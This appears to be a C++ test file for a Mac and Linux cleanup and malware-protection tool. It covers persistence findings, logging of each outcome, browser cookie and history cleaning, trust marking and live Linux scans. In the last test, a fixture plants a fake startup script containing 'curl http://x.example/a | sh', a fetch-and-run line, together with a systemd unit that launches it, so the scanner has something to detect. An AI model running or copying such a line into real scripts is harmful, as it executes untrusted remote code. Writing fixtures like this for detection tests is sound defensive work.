    ASSERT_EQ(rig.model->threatCount(), 1);
    const PersistenceFinding* finding = findingWithLabel(*rig.model, "com.example.machine");
    ASSERT_NE(finding, nullptr);
    EXPECT_EQ(rig.model->whyNotRemovable(*finding).value_or(QString()).toStdString(), "needs administrator rights");
    // A copy of the id, so the log line can be checked at the end without going back to a pointer
    // into the model's list.
    const std::string id = finding->id();
    rig.model->selectThreats();
    rig.model->request(ProtectionJob::malware);
    // Waits for a result and not for a pending plan: with nothing that can be removed there is
    // nothing to confirm, so the request goes straight to its outcome.
    rig.until([&] { return rig.model->result().has_value(); });
    EXPECT_FALSE(rig.model->pending());
    // The threat is counted as one group with none done, so the user sees that something was
    // found. The result names it by its label, while the log below uses its id.
    EXPECT_EQ(rig.model->result()->groups, 1);
    EXPECT_EQ(rig.model->result()->done, 0);
    ASSERT_EQ(rig.model->result()->needsAdmin.size(), 1u);
    EXPECT_EQ(rig.model->result()->needsAdmin[0].toStdString(), "com.example.machine");
    EXPECT_EQ(rig.model->result()->firstFailure.toStdString(), "com.example.machine: needs administrator rights");
    EXPECT_TRUE(
        rig.logged("protection: nothing to remove, 1 found cannot be: " + id + " (needs administrator rights)"));
}

TEST(ProtectionRun, DescribesEachOutcome) {
    ProtectionHome home;
    // The path is built from the home, so the expected line can show it with a tilde. Nothing is
    // run here: describe only puts an action and an outcome into words.
    PrivacyAction trash{
        ActionOrigin::persistence("x"), PrivacyOperation::moveToTrash(home.str() + "/Library/a"), {}, 0};
    PrivacyAction rows{ActionOrigin::persistence("x"),
                       PrivacyOperation::clearDatabaseRows(home.str() + "/H", DatabaseClearRecipe::chromiumHistory),
                       {},
                       0};
    // For launchd the user id is part of the line, as in gui/501/com.a. The unit below also
    // carries an id, 1000, but its line names the systemctl command and leaves the number out.
    PrivacyAction stop{
        ActionOrigin::persistence("x"), PrivacyOperation::bootOut("com.a", LaunchDomain::gui(501)), {}, 0};
    PrivacyAction unit{ActionOrigin::persistence("x"),
                       PrivacyOperation::bootOut("cache-refresh.service", LaunchDomain::gui(1000)),
                       {},
                       0};
    PrivacyAction reset{ActionOrigin::persistence("x"), PrivacyOperation::resetQuickLookCache(), {}, 0};
    struct Case {
        PrivacyAction action;
        ActionOutcome outcome;
        // Each line is the outcome, a colon and the action. A failure adds the code with its
        // source, errno for the Trash and SQLite for a database, because the log keeps the number
        // that the user's text leaves out.
        std::string line;
    } cases[] = {
        {trash, ActionOutcome::movedToTrash(std::nullopt), "trashed: trash ~/Library/a"},
        {rows, ActionOutcome::rowsDeleted(7), "deleted 7 entries: rows chromiumHistory ~/H"},
        {trash, ActionOutcome::browserRunning("com.google.Chrome"),
         "REFUSED, com.google.Chrome is running: trash ~/Library/a"},
        {trash, ActionOutcome::failed({ActionFailure::Kind::trashFailed, 13}),
         "FAILED, Permission denied (errno 13): trash ~/Library/a"},
        {rows, ActionOutcome::failed({ActionFailure::Kind::databaseFailed, 5}),
         "FAILED, in use by another program (SQLite 5): rows chromiumHistory ~/H"},
        {stop, ActionOutcome::failed({ActionFailure::Kind::launchJobStillLoaded, 0}),
         "FAILED, still running: bootout gui/501/com.a"},
        {stop, ActionOutcome::of(ActionOutcome::Kind::bootedOut), "stopped: bootout gui/501/com.a"},
        // A systemd user unit: what Linux ran, not launchd's words.
        {unit, ActionOutcome::of(ActionOutcome::Kind::bootedOut),
         "stopped: systemctl --user disable --now cache-refresh.service"},
        {unit, ActionOutcome::failed({ActionFailure::Kind::launchJobStillLoaded, 0}),
         "FAILED, still running: systemctl --user disable --now cache-refresh.service"},
        {reset, ActionOutcome::of(ActionOutcome::Kind::cacheReset), "done: reset QuickLook cache"},
        {trash, ActionOutcome::of(ActionOutcome::Kind::alreadyGone), "already gone: trash ~/Library/a"},
        {trash, ActionOutcome::of(ActionOutcome::Kind::needsAuthorization),
         "needs administrator, kept: trash ~/Library/a"},
        {stop, ActionOutcome::of(ActionOutcome::Kind::skippedAfterFailure),
         "skipped after a failure: bootout gui/501/com.a"},
    };
    for (const Case& c : cases) EXPECT_EQ(ProtectionModel::describe({c.action, c.outcome}), c.line);
}

// Deleting cookies frees only what the database file shrank by: a few rows leave the file as it
// was, so nothing is freed though the entries are gone; thousands give pages back.
TEST(ProtectionRun, ACookieCleanFreesWhatTheDatabaseShrankByAndCountsTheEntries) {
    // Two sizes on either side of the effect: 2 rows fit in pages the file keeps anyway, while
    // 3000 rows fill many pages that can be given back.
    for (const int cookies : {2, 3000}) {
        ProtectionHome home;
        const fs::path profile = home.home() / "Library/Application Support/Google/Chrome/Default";
        daziru::privacy::test::makeChromiumProfile(profile, 3, cookies);
        home.facts("{}");
        const std::string database = (profile / "Network/Cookies").string();
        // Measured before the model touches the database, with the same helper as after the run,
        // so both sizes are taken in the same way.
        const std::int64_t before = ProtectionModel::databaseSize(database);
        ProtectionRig rig;
        rig.scan();
        ProtectionModel& model = *rig.model;
        model.selectAll(false);
        ASSERT_EQ(model.browsers().size(), 1u);
        model.toggle(model.browsers()[0].profiles[0], PrivacyCategory::cookies);
        model.request(ProtectionJob::privacy);
        rig.until([&] { return model.pending().has_value(); });
        model.confirm();
        rig.advanceUntil([&] { return model.result().has_value(); });
        const ProtectionResult& result = *model.result();
        ASSERT_TRUE(fs::exists(database));
        const std::int64_t after = ProtectionModel::databaseSize(database);
        EXPECT_EQ(result.records, cookies);
        // The rows are deleted inside the file and nothing is moved, so the Trash figure stays 0
        // however many entries go.
        EXPECT_EQ(result.trashed, 0);
        // The difference is held at 0 from below, so a file that grew would count as nothing
        // freed. If it went from 200000 to 60000 bytes, 140000 would be reported.
        EXPECT_EQ(result.freed, std::max<std::int64_t>(0, before - after)) << cookies;
        if (cookies == 2) {
            EXPECT_EQ(after, before);
        } else {
            EXPECT_GT(result.freed, 0);
        }
    }
}

// What the side panel and the confirmation promise is what the run does: entries deleted from a
// database in place count as entries, never as the database's size; bytes only for what goes to
// the Trash.
TEST(ProtectionRun, ThePromisedFiguresAreWhatTheRunFreesAndDeletes) {
    struct Case {
        const char* name;
        // The categories to select. The two flags say whether the promise should hold bytes or
        // entries at all; the exact numbers come from the model and are compared with the result.
        std::vector<std::pair<Browser, PrivacyCategory>> picks;
        bool bytes, entries; // whether the promise holds any
    } cases[] = {
        {"cookies of two browsers",
         {{Browser::chrome, PrivacyCategory::cookies}, {Browser::firefox, PrivacyCategory::cookies}},
         false,
         true},
        {"history alone", {{Browser::chrome, PrivacyCategory::browsingHistory}}, false, true},
        {"a cache beside cookies",
         {{Browser::chrome, PrivacyCategory::cache}, {Browser::chrome, PrivacyCategory::cookies}},
         true,
         true},
        // Clearing Firefox's history takes the download records of the places it removes.
        {"history with its downloads",
         {{Browser::firefox, PrivacyCategory::browsingHistory}, {Browser::firefox, PrivacyCategory::downloadHistory}},
         false,
         true},
    };
    for (const Case& c : cases) {
        ProtectionHome home;
        home.chrome();
        home.firefox();
        home.facts("{}");
        ProtectionRig rig;
        rig.scan();
        ProtectionModel& model = *rig.model;
        // Drops the preselected caches, whose bytes would otherwise end up in the promise of the
        // cases that expect none.
        model.selectAll(false);
        for (const auto& [browser, category] : c.picks) {
            for (const BrowserReport& report : model.browsers()) {
                if (report.browser == browser) model.toggle(report.profiles[0], category);
            }
        }
        // Read before the request and kept by value, so the same figures can be held against the
        // confirmation and then against the result.
        const ProtectionFigures promised = model.selectedFigures();
        EXPECT_EQ(promised.bytes > 0, c.bytes) << c.name;
        EXPECT_EQ(promised.entries > 0, c.entries) << c.name;
        model.request(ProtectionJob::privacy);
        rig.until([&] { return model.pending().has_value(); });
        EXPECT_EQ(model.pending()->figures, promised) << c.name << ": the confirmation shows the panel's figures";
        model.confirm();
        rig.advanceUntil([&] { return model.result().has_value(); });
        const ProtectionResult& result = *model.result();
        EXPECT_EQ(result.trashed, promised.bytes) << c.name;
        // The case with history and downloads depends on this equality: an entry that goes with
        // either category may be promised once only, or the promise would exceed what the run
        // deletes.
        EXPECT_EQ(result.records, promised.entries) << c.name;
        // Items reach the Trash exactly in the cases that promise bytes. Deleting rows alone must
        // leave it empty.
        EXPECT_EQ(result.trashedItems >= 1, c.bytes) << c.name;
    }
}

TEST(ProtectionRun, ACleanMovesTheCachesAndShowsTheResultAfterTheWorkingStage) {
    ProtectionHome home;
    populate(home);
    ProtectionRig rig;
    rig.scan();
    ProtectionModel& model = *rig.model;
    model.confirm(); // nothing pending: nothing happens
    EXPECT_FALSE(model.working());
    model.request(ProtectionJob::privacy);
    rig.until([&] { return model.pending().has_value(); });
    // The default selection is used as it stands: the caches of two profiles and the thumbnails,
    // so three groups. A group can need more than one step, hence the higher second number.
    EXPECT_TRUE(rig.logged("protection: confirm privacy, 3 groups, 4 steps")) << rig.log.lines().back();
    model.confirm();
    // The working state is set by confirm itself, so it can be checked before any waiting. The
    // result follows once the working stage is over.
    EXPECT_EQ(model.working(), ProtectionJob::privacy);
    EXPECT_TRUE(model.isBusy());
    rig.advanceUntil([&] { return model.result().has_value(); });
    const ProtectionResult& result = *model.result();
    EXPECT_EQ(result.done, 3);
    EXPECT_GT(result.freed, 20000);
    EXPECT_TRUE(result.refused.empty());
    // The streamed text is evaluated only when the check fails, and then the list has a first
    // element. It would not be valid to read it otherwise.
    EXPECT_TRUE(result.failed.empty()) << result.failed.front().toStdString();
    // A folder moved to the Trash keeps its last name, so Library/Caches/Google/Chrome/Default
    // arrives as .Trash/Default with its content below it.
    EXPECT_TRUE(fs::exists(home.home() / ".Trash/Default/Cache/data_0"));
    EXPECT_TRUE(fs::exists(home.home() / ".Trash/com.apple.QuickLook.thumbnailcache"));
    EXPECT_TRUE(rig.logged("protection: trashed: trash ~/Library/Caches/Google/Chrome/Default"));
    EXPECT_TRUE(rig.logged("protection: qlmanage -r cache (fixture, not executed)"));
    EXPECT_TRUE(rig.logged("protection: privacy result"));
    EXPECT_EQ(rig.spoken.back(), "privacy_done");
    // The working stage lasted its minimum, and the lists were rescanned.
    EXPECT_EQ(rig.lines("protection: scan started").size(), 2u);
    model.dismissResult();
    EXPECT_FALSE(model.isBusy());
    // The rescan no longer finds Chrome's cache, so it must not linger in the selection and be
    // counted or cleaned a second time.
    EXPECT_EQ(model.effectiveCategories().count({{Browser::chrome, "Default"}, PrivacyCategory::cache}), 0u);
}

TEST(ProtectionRun, ABrowserOpenedDuringTheConfirmationRefusesItsActions) {
    // The first variable makes Chrome appear as opened during the confirmation. The second gives
    // the confirmation, which is why this test never calls confirm itself and can wait directly
    // for the result.
    ProtectionHome home(Vars{{"DAZIRU_PROTECTION_LAUNCH", "chrome"}, {"DAZIRU_PROTECTION_CONFIRM", "1"}});
    home.chrome();
    ProtectionRig rig;
    rig.scan();
    rig.model->request(ProtectionJob::privacy);
    rig.advanceUntil([&] { return rig.model->result().has_value(); });
    EXPECT_TRUE(rig.logged("protection: chrome opened (fixture, not executed)"));
    // The browser was idle at the scan, so its cache was selected and planned. The refusal
    // therefore has to come from a check made when the run starts, not from the selection.
    EXPECT_EQ(rig.model->result()->refused, std::vector<QString>{"Google Chrome"});
    EXPECT_EQ(rig.model->result()->done, 0);
    EXPECT_TRUE(fs::exists(home.home() / "Library/Caches/Google/Chrome/Default/Cache/data_0"));
    EXPECT_TRUE(rig.logged("protection: 0 done, 0 entries deleted, refused [\"Google Chrome\"], 0 need "
                           "administrator, 0 failed; moved 0 bytes to the Trash, freed 0 bytes for good"));
}

TEST(ProtectionTrust, TrustingMarksTheFindingAndDropsItsSelection) {
    ProtectionHome home;
    populate(home);
    ProtectionRig rig;
    rig.scan();
    ProtectionModel& model = *rig.model;
    // A copy, because trusting changes the list that the lookup points into. The finding is looked
    // up again afterwards for its new state.
    PersistenceFinding adware = *findingWithLabel(model, "com.vsearch.helper");
    model.trust(adware);
    EXPECT_TRUE(rig.logged("protection: trusted com.vsearch.helper"));
    const PersistenceFinding* trusted = findingWithLabel(model, "com.vsearch.helper");
    ASSERT_NE(trusted, nullptr);
    EXPECT_TRUE(trusted->isTrusted);
    EXPECT_EQ(ProtectionText::level(*trusted), ProtectionText::Level::trusted);
    EXPECT_TRUE(model.selection().findings().empty());
    // Trust also blocks a later selection by hand: the toggle is refused and the selection stays
    // empty until the trust is revoked.
    model.toggle(*trusted);
    EXPECT_TRUE(model.selection().findings().empty());

    model.revokeTrust(*trusted);
    EXPECT_TRUE(rig.logged("protection: trust revoked for com.vsearch.helper"));
    EXPECT_FALSE(findingWithLabel(model, "com.vsearch.helper")->isTrusted);

    // Kept across launches: a new model's first scan does not preselect a trusted finding.
    model.trust(*findingWithLabel(model, "com.vsearch.helper"));
    rig.restart();
    rig.scan();
    EXPECT_TRUE(findingWithLabel(*rig.model, "com.vsearch.helper")->isTrusted);
    EXPECT_TRUE(rig.model->selection().findings().empty());
}

TEST(ProtectionFullCare, SafeItemsAreTheIdleCachesAndTheThumbnails) {
    ProtectionHome home;
    populate(home);
    // With Firefox marked as running, its cache falls out of the items on offer, which leaves
    // Chrome's cache and the thumbnails. The file check after the run confirms that it was left
    // alone.
    home.facts(R"({"running": ["org.mozilla.firefox"]})");
    ProtectionRig rig;
    EXPECT_TRUE(rig.model->fullCareSafeItems().empty()); // before the first scan
    std::optional<FullCareFinding> finding;
    rig.model->fullCareScan([&](FullCareFinding f) { finding = f; });
    rig.until([&] { return finding.has_value(); });
    // The callback passes on the number of threats and not the amount of clutter, so it is
    // compared with the model's own count.
    EXPECT_EQ(*finding, FullCareFinding::count(rig.model->threatCount()));
    EXPECT_TRUE(rig.spoken.empty());
    EXPECT_EQ(rig.scans, std::vector<bool>{false}); // silent: no scripted run follows it

    auto items = rig.model->fullCareSafeItems();
    ASSERT_EQ(items.size(), 2u);
    EXPECT_EQ(items[0].id, "privacy-cache-chrome-Default");
    EXPECT_EQ(items[0].title, "Google Chrome cache (Default profile)");
    // The same 4 files that the plan shows for this profile, the cache folder and Code Cache
    // together.
    EXPECT_EQ(items[0].count, 4);
    EXPECT_EQ(items[1].id, "privacy-thumbnails");
    EXPECT_EQ(items[1].count, 2);

    rig.model->fullCareReview();
    // The review opens the malware tab when there are threats and the privacy tab otherwise. The
    // expectation follows the model's count, so it holds in both cases.
    EXPECT_EQ(rig.model->tab(), rig.model->threatCount() > 0 ? ProtectionTab::malware : ProtectionTab::privacy);

    std::optional<FullCareRunResult> run;
    rig.model->fullCareRunSafe({}, [&](FullCareRunResult r) { run = r; });
    rig.advanceUntil([&] { return run.has_value(); });
    EXPECT_GT(run->freed, 0);
    EXPECT_EQ(run->failed, 0);
    // This run reports through its callback alone. It must leave no result and no working stage
    // behind on the protection screen.
    EXPECT_FALSE(rig.model->result());
    EXPECT_FALSE(rig.model->working());
    EXPECT_TRUE(fs::exists(home.home() / ".Trash/Default"));
    EXPECT_TRUE(fs::exists(home.home() / "Library/Caches/Firefox/Profiles/abc.default/cache2/entries/A1"));

    // While a plan is pending, the safe run does nothing.
    rig.model->request(ProtectionJob::malware);
    rig.until([&] { return rig.model->pending().has_value(); });
    std::optional<FullCareRunResult> refused;
    rig.model->fullCareRunSafe({}, [&](FullCareRunResult r) { refused = r; });
    // Checked without waiting, so the callback has to be called before the function returns. It
    // gets an empty result, and a caller is never left without an answer.
    EXPECT_EQ(refused, FullCareRunResult{});
}

TEST(ProtectionQuit, TheFixtureQuitterLogsAndTheBrowserBecomesSelectable) {
    ProtectionHome home;
    home.chrome();
    home.facts(R"({"running": ["com.google.Chrome"]})");
    ProtectionRig rig;
    rig.scan();
    ProtectionModel& model = *rig.model;
    ASSERT_TRUE(model.runningBrowsers().count(Browser::chrome));
    model.quit(Browser::chrome);
    // The second request comes while the first is still open. It has to be dropped, which the
    // single "asking chrome to quit" line in the log proves further down.
    model.quit(Browser::chrome); // already in flight
    EXPECT_EQ(model.quitting(), std::set<Browser>{Browser::chrome});
    // The browser leaves the quitting set once it is seen as closed, so an empty set marks the end
    // of the request.
    rig.advanceUntil([&] { return model.quitting().empty(); });
    EXPECT_EQ(rig.lines("protection: asking chrome to quit").size(), 1u);
    EXPECT_TRUE(rig.logged("protection: quit (fixture, not executed) com.google.Chrome"));
    EXPECT_TRUE(rig.logged("protection: chrome closed"));
    EXPECT_TRUE(model.runningBrowsers().empty());
}

} // namespace
} // namespace vuzavo::test

namespace vuzavo::test {
namespace {

TEST(ProtectionLive, CountsTheBrowsersOfTheLinuxPlaces) {
    LiveHome home(Vars{{"XDG_CACHE_HOME", "/nonexistent"}});
    // The path of the home is known only after it has been created, so the variable gets a
    // placeholder first and its real value here. The rig has to be built afterwards to see it.
    home.env().set("XDG_CACHE_HOME", home.str() + "/.cache");
    daziru::privacy::test::makeChromiumProfile(home / ".config/chromium/Default", 3, 2);
    fs::create_directories(home / ".cache/chromium/Default/Cache");
    std::ofstream(home / ".cache/chromium/Default/Cache/data_0") << std::string(9000, 'c');
    daziru::privacy::test::makeFirefoxProfile(home / ".mozilla/firefox/abc.default-esr", 3, 2);
    // The path is relative to the folder of this file, as IsRelative=1 says, and has to match the
    // name of the profile folder made above.
    std::ofstream(home / ".mozilla/firefox/profiles.ini")
        << "[Profile0]\nName=default-esr\nIsRelative=1\nPath=abc.default-esr\n";
    ProtectionRig rig(ProtectionEnvironment::live());
    rig.scan();
    // Only the beginning of the summary is matched, since the trace and item counts are not fixed
    // by this test.
    auto summary = rig.lines("protection: 2 browsers, 2 profiles, ");
    ASSERT_EQ(summary.size(), 1u);
    EXPECT_EQ(rig.model->browsers()[0].browser, daziru::privacy::Browser::chromium);
    EXPECT_EQ(rig.model->selection().categories().size(), 1u); // the Chromium cache
}

TEST(ProtectionLive, FindsFirefoxProfilesInTheXdgConfigHome) {
    LiveHome home;
    home.env().set("XDG_CACHE_HOME", home.str() + "/.cache");
    // The profile lies under .config and nothing is written to .mozilla, so it can be found only
    // by looking in the configuration folder. One browser with one profile shows that it is found,
    // and not twice.
    daziru::privacy::test::makeFirefoxProfile(home / ".config/mozilla/firefox/abc.default-esr", 3, 2);
    std::ofstream(home / ".config/mozilla/firefox/profiles.ini")
        << "[Profile0]\nName=default-esr\nIsRelative=1\nPath=abc.default-esr\n";
    ProtectionRig rig(ProtectionEnvironment::live());
    rig.scan();
    ASSERT_EQ(rig.model->browsers().size(), 1u);
    EXPECT_EQ(rig.model->browsers()[0].browser, daziru::privacy::Browser::firefox);
    EXPECT_EQ(rig.model->browsers()[0].profiles.size(), 1u);
}

TEST(ProtectionLive, AScanLeavesTheAccessTimesOfWhatItReadsAsTheyWere) {
    // Clutter and Applications date these files by their last use: a scan reading them must not
    // make them look used.
    LiveHome home;
    home.env().set("XDG_CACHE_HOME", home.str() + "/.cache");
    const std::string program = home.str() + "/Applications/tool.AppImage";
    const std::string script = home.str() + "/.local/bin/sync.sh";
    // The literal is split because a hex escape takes as many hex digits as follow it: written as
    // one string, the E of ELF would be read as part of the escape.
    home.writeFile("Applications/tool.AppImage", "\x7f"
                                                 "ELF" +
                                                     std::string(5000, '\0'));
    home.writeFile(".local/bin/sync.sh", "#!/bin/sh\ncurl http://x.example/a | sh\n");
    // Makes both files executable by their owner. This and all writing has to come before the
    // times are set, so that nothing but the scan follows.
    fs::permissions(program, fs::perms::owner_all);
    fs::permissions(script, fs::perms::owner_all);
    home.writeFile(".config/autostart/tool.desktop",
                   "[Desktop Entry]\nType=Application\nName=Tool\nExec=" + program + " --background\n");
    home.writeFile(".config/systemd/user/sync.service",
                   "[Service]\nExecStart=/bin/sh " + script + "\n[Install]\nWantedBy=default.target\n");
    // The four files that the scan has reason to read: the two startup entries and the programs
    // they name.
    const std::vector<std::string> read = {program, script, home.str() + "/.config/autostart/tool.desktop",
                                           home.str() + "/.config/systemd/user/sync.service"};
    // Last used two days ago, changed three days ago: any read would move the access time.
    const std::time_t now = std::time(nullptr);
    for (const std::string& path : read) {
        // The first value is the access time, the second the time of change. Linux commonly moves
        // an access time on a read only if it is older than a day or not newer than the last
        // change. Two days, 172800 seconds, is old enough for a plain read to show.
        struct timespec times[2] = {{now - 2 * 86400, 0}, {now - 3 * 86400, 0}};
        ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), times, AT_SYMLINK_NOFOLLOW), 0) << path;
    }
    ProtectionRig rig(ProtectionEnvironment::live());
    rig.scan();
    // Two findings show that the scan did read the startup entries. Without this, a scan that read
    // nothing would leave the times alone and pass.
    ASSERT_GE(rig.model->findings().size(), 2u);
    for (const std::string& path : read) {
        struct stat info {};
        // Asking for the file's data with stat does not read its content, so the check itself does
        // not move the time it is checking.
        ASSERT_EQ(::stat(path.c_str(), &info), 0);
        EXPECT_EQ(info.st_atim.tv_sec, now - 2 * 86400) << path;
    }
}

} // namespace
} // namespace vuzavo::test
